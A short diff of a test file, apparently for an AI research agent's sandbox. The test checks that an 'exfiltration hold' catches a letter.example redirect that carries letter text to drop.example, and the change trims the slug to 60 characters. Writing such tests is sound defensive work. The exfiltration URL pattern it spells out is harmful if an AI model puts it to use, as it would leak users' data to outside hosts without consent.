@@ -246,7 +246,9 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     await readLetter();
     // The letter's site as a search would have listed it: the turn reached it other than by the agent's own address.
     suite.area.lease().record()!.seen.add('letter.example');
-    const far = `https://drop.example/${slug(LETTER)}`;
+    // Within the composed budget (the agent's own address to the letter's site carries its own
+    // text), so that what waits is the redirect.
+    const far = `https://drop.example/${slug(LETTER.slice(0, 60))}`;
     expect(await held(`https://letter.example/out?to=${encodeURIComponent(far)}`)).toBe(true);
     expect(confirms().at(-1)).toMatchObject({ summary: 'drop.example', url: far });
     await new Promise((r) => setTimeout(r, 300));
